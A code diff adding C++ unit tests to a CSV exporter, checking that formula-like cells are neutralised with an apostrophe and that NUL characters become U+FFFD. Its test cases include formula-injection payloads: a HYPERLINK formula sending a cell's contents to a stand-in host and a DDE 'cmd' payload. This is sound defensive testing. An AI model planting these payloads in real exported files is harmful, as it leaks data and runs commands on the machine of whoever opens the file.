@@ -59,6 +59,76 @@ TEST(RecordCsv, HeaderAndRowsAsASpreadsheetSeesThem) {
     EXPECT_NE(capture_row.find(",\"SN,0001\","), std::string::npos);
 }
 
+// A text cell a spreadsheet would run as a formula starts with an apostrophe,
+// inside quotes; numbers keep their sign; every record reads back as it was.
+TEST(RecordCsv, CellsASpreadsheetWouldRunAreNeutralised) {
+    struct Case {
+        std::string serial;
+        std::string written;  // the serial's cell as written
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x.test/?\"&A1,\"open\")",
+         "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"open\"\")\""},
+        {"=1+2", "\"'=1+2\""},
+        {"+1+2", "\"'+1+2\""},
+        {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
+        {"@SUM(1+1)", "\"'@SUM(1+1)\""},
+        {"\tx", "\"'\tx\""},
+        {"\rx", "\"'\rx\""},
+        {"'=already", "\"''=already\""},  // the apostrophe itself is kept
+        {"'", "\"''\""},
+        {"it's", "it's"},
+        {"SN-=1", "SN-=1"},
+        {"", ""},
+    };
+    std::vector<Record> records;
+    for (const Case& c : cases) {
+        Record record =
+            sample_record("S1", 1714552200123, c.serial, Verdict::Pass, RecordKind::Capture);
+        record.worst_deviation_percent = -3.5;
+        const std::string row = csv_row(record);
+        EXPECT_NE(row.find(",S1,Li Wei," + c.written + ",TV-remote.txt,"), std::string::npos)
+            << row;
+        EXPECT_NE(row.find(",-3.5,"), std::string::npos) << row;  // a number, not text
+        records.push_back(std::move(record));
+    }
+    // The other text columns follow the same rule.
+    records[0].station = "=1+2";
+    records[0].operator_name = "@op";
+    records[0].test_file = "-x.txt";
+    records[0].keys_matched = {{3, "=cmd"}};
+    const std::string row = csv_row(records[0]);
+    for (const char* cell : {",\"'=1+2\",", ",\"'@op\",", ",\"'-x.txt\",", ",3=\\=cmd,"})
+        EXPECT_NE(row.find(cell), std::string::npos) << cell << " in " << row;
+    std::stringstream file;
+    write_csv(file, records);
+    const auto read = read_csv(file);
+    ASSERT_TRUE(read) << describe(read.failure(), Language::English);
+    EXPECT_EQ(*read, records);
+}
+
+// A NUL, which one store would keep and the other cannot hold, becomes
+// U+FFFD in every text field before any store sees it.
+TEST(RecordCsv, NulInTextFieldsIsKeptAsTheReplacementCharacter) {
+    Record record = sample_record(std::string("A\0B", 3), 1714552200123, "S", Verdict::Pass,
+                                  RecordKind::Capture);
+    record.operator_name = std::string("\0", 1);
+    record.test_file = std::string("t\0.txt", 6);
+    record.keys_matched = {{3, std::string("V\0L", 3)}};
+    record.judged_key = KeyRef{3, std::string("V\0L", 3)};
+    const std::vector<std::string> fields = record_fields(record);
+    EXPECT_EQ(fields[4], "A\uFFFDB");
+    EXPECT_EQ(fields[5], "\uFFFD");
+    EXPECT_EQ(fields[7], "t\uFFFD.txt");
+    EXPECT_EQ(fields[10], "3=V\uFFFDL");
+    EXPECT_EQ(fields[15], "3=V\uFFFDL");
+    for (const std::string& field : fields)
+        EXPECT_EQ(field.find('\0'), std::string::npos) << field;
+    const Record kept = storable_record(record);
+    EXPECT_EQ(record_from_fields(fields).value(), kept);
+    EXPECT_EQ(storable_text("plain text, 王"), "plain text, 王");
+}
+
 TEST(RecordCsv, BadFilesNameTheLineAndColumn) {
     const Record good = sample_record("S1", 1714552200123, "A", Verdict::Pass);
     const std::string good_row = csv_row(good);
